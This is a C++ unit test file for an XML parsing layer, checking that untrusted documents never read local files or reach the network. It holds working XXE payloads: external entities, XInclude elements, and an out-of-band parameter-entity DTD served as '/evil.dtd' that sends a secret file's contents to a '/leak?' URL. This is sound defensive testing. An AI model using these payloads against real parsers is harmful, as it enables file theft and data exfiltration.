// Documents from outside that try to make the parser load something: an external entity, a
// parameter entity with an out-of-band address, an external DTD, an inclusion. Every road of
// the XML layer that reads such a document loads nothing: no file is read, no request is made.
#include <gtest/gtest.h>
#include <libxml/xinclude.h>

#include <filesystem>
#include <string>
#include <vector>

#include "loopback_server.h"
#include "platform/xml.h"
#include "support/test_support.h"
#include "xml/document_facts.h"
#include "xml/outside_documents.h"
#include "xml/work_scope.h"
#include "xml/xml_libraries.h"
#include "xml_fixture.h"

namespace qerlin::xml::test {
namespace {

namespace fs = std::filesystem;
using qerlin::test::Answer;
using qerlin::test::LoopbackServer;
using qerlin::test::SeenRequest;

constexpr const char* kSecret = "TOP-SECRET-VALUE";

// Every option bit libxml2 has, as a caller that ignores parse errors passes them.
constexpr int kEveryOption = 0x7FFFFF;

class UntrustedXml : public XmlLayerTest {
 protected:
  void SetUp() override {
    XmlLayerTest::SetUp();
    StartXmlLib(false);
    qerlin::test::WriteFile(secrets_.path() / "secret.txt", kSecret);
    qerlin::test::WriteFile(secrets_.path() / "secret.dtd",
                            std::string("<!ENTITY leak \"") + kSecret + "\">");
  }

  std::string secretFile(const char* name) const {
    return "file://" + (secrets_.path() / name).string();
  }
  std::string url(const std::string& path) const { return server_.origin() + path; }

  struct Attempt {
    const char* name;
    std::string document;
  };
  std::vector<Attempt> attempts() const {
    return {
        {"external entity, file",
         "<!DOCTYPE r [<!ENTITY x SYSTEM \"" + secretFile("secret.txt") + "\">]><r>&x;</r>"},
        {"external entity, web",
         "<!DOCTYPE r [<!ENTITY x SYSTEM \"" + url("/entity") + "\">]><r>&x;</r>"},
        {"parameter entity, out-of-band address",
         "<!DOCTYPE r [<!ENTITY % p SYSTEM \"" + url("/evil.dtd") + "\"> %p;]><r>&e;</r>"},
        {"parameter entity, local file", "<!DOCTYPE r [<!ENTITY % p SYSTEM \"" +
                                             secretFile("secret.dtd") +
                                             "\"> %p;]>"
                                             "<r>&leak;</r>"},
        {"external DTD with a default attribute",
         "<!DOCTYPE r SYSTEM \"" + url("/external.dtd") + "\"><r/>"},
        {"inclusion",
         "<r xmlns:xi=\"http://www.w3.org/2001/XInclude\">"
         "<xi:include href=\"" +
             secretFile("secret.txt") +
             "\" parse=\"text\"/>"
             "<xi:include href=\"" +
             url("/included.xml") +
             "\"/>"
             "<xi:include href=\"" +
             secretFile("secret.dtd") + "\" parse=\"text\"/></r>"},
    };
  }

  void expectNothingLoaded(const std::string& what, const std::string& output) {
    EXPECT_EQ(output.find(kSecret), std::string::npos) << what << ":\n" << output;
    EXPECT_EQ(server_.requests().size(), 0u) << what;
  }

  qerlin::test::TempDir secrets_;
  LoopbackServer server_{[this](const SeenRequest& request) {
    if (request.target == "/evil.dtd")
      return Answer{200,
                    "<!ENTITY % f SYSTEM \"" + secretFile("secret.txt") +
                        "\"><!ENTITY % w \"<!ENTITY e SYSTEM '" + url("/leak?") + "%f;'>\"> %w;",
                    {}};
    if (request.target == "/external.dtd")
      return Answer{200, std::string("<!ATTLIST r a CDATA \"") + kSecret + "\">", {}};
    return Answer{200, kSecret, {}};
  }};
};

TEST_F(UntrustedXml, ParsingWithAnyOptionsLoadsNothing) {
  for (const Attempt& attempt : attempts()) {
    for (int options : {0, kQuietOptions, kEveryOption}) {
      platform::XmlDocPtr doc = ReadOutsideMemory(attempt.document, options);
      const std::string output = doc ? SerialiseXml(doc.get(), false) : std::string();
      expectNothingLoaded(std::string(attempt.name) + ", options " + std::to_string(options),
                          output + XmlErrorText());
    }
  }
}

TEST_F(UntrustedXml, TheLayersDocumentRoadsLoadNothing) {
  const fs::path file = secrets_.path() / "dokument.xml";
  for (const Attempt& attempt : attempts()) {
    qerlin::test::WriteFile(file, attempt.document);
    std::vector<std::string> namespaces;
    DocumentFacts facts;
    std::string prepared;
    PrepareXmlForValidation("", attempt.document, namespaces, facts, prepared);
    std::string output = prepared;
    PrepareXmlForValidation(file.string(), "", namespaces, facts, prepared);
    output += prepared + ReformatXml(attempt.document);
    ScanLargeXmlHeader(file.string(), facts);
    output += facts.formCode + facts.systemCode;
    if (platform::XmlDocPtr doc = ReadOutsideFile(file.string(), kEveryOption))
      output += SerialiseXml(doc.get(), false);
    expectNothingLoaded(attempt.name, output + XmlErrorText());
  }
}

TEST_F(UntrustedXml, ProcessingInclusionsOfAnOutsideDocumentLoadsNothing) {
  for (const Attempt& attempt : attempts()) {
    platform::XmlDocPtr doc = ReadOutsideMemory(attempt.document, 0);
    if (!doc) continue;
    {
      XmlWorkScope scope(EntityPolicy::OutsideDocument);
      xmlXIncludeProcessFlags(doc.get(), kEveryOption);
    }
    expectNothingLoaded(attempt.name, SerialiseXml(doc.get(), false) + XmlErrorText());
  }
}

TEST_F(UntrustedXml, CodeOutsideTheLayerReachesNoNetworkThroughTheLoader) {
  EnsureXmlLibraries();
  const std::string document = "<!DOCTYPE r SYSTEM \"" + url("/external.dtd") + "\"><r>&x;</r>";
  // No XmlWorkScope: the thread has no policy; libxml2's own network code is never reached,
  // even without XML_PARSE_NONET.
  platform::XmlDocPtr doc(xmlReadMemory(document.data(), static_cast<int>(document.size()), nullptr,
                                        nullptr,
                                        XML_PARSE_DTDLOAD | XML_PARSE_DTDATTR | XML_PARSE_NOENT |
                                            XML_PARSE_NOERROR | XML_PARSE_NOWARNING));
  EXPECT_EQ(server_.requests().size(), 0u);
}

}  // namespace
}  // namespace qerlin::xml::test
